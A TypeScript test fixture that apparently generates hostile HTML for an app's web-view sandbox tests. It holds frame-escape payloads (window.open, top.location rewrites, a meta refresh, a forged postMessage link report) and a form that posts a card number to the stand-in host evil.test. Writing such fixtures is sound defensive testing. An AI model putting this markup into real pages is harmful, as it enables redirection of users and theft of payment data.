// Server HTML that tries to get out of its frame, for the browser tests of the app's web views:
// a window opened on load, the app's page moved, a form posted, the frame moved elsewhere, a
// forged link report, a refresh tag and relative links. Shown as one article and as one
// merchant's about page.

/** The article: `/?scene=newsDetails&infoID=290` (in a section no list shows). */
export const HOSTILE_INFO_ID = 290;
export const HOSTILE_SECTION_ID = 90;
/** The merchant whose about page it is: `/?page=AboutMerchant&merchant=ONLN`. */
export const HOSTILE_MERCHANT = 'ONLN';

/** Where every attempt would go; the tests see any request to it. */
export const HOSTILE_HOST = 'evil.test';

export function hostileHtml(title: string): string {
  const to = (path: string) => `https://${HOSTILE_HOST}/${path}`;
  return (
    `<h3 id="hostile-title">${title}</h3>` +
    '<meta http-equiv="refresh" content="1;url=' +
    to('refresh') +
    '">' +
    '<p>Orders online only. ' +
    '<a id="relative-link" href="menu.html">Our menu</a> · ' +
    '<a id="protocol-relative-link" href="//evil.test/p">Elsewhere</a> · ' +
    `<a id="prize-link" href="#" onclick="try { top.location = '${to('tap')}' } catch (e) {} return false">Win a prize</a></p>` +
    `<form id="post-form" method="post" action="${to('collect')}">` +
    '<input type="hidden" name="card" value="4111111111111111">' +
    '<button id="post-button" type="submit">Send</button></form>' +
    `<img alt="" src="data:," onerror="try { window.open('${to('onerror')}') } catch (e) {}">` +
    '<script>' +
    `try { window.open('${to('onload')}'); } catch (e) {}` +
    `try { top.location.href = '${to('top')}'; } catch (e) {}` +
    `try { parent.postMessage({ __velmoraWebView: 1, kind: 'link', href: '${to('forged')}' }, '*'); } catch (e) {}` +
    `setTimeout(function () { try { location.href = '${to('away')}'; } catch (e) {} }, 300);` +
    '</script>'
  );
}
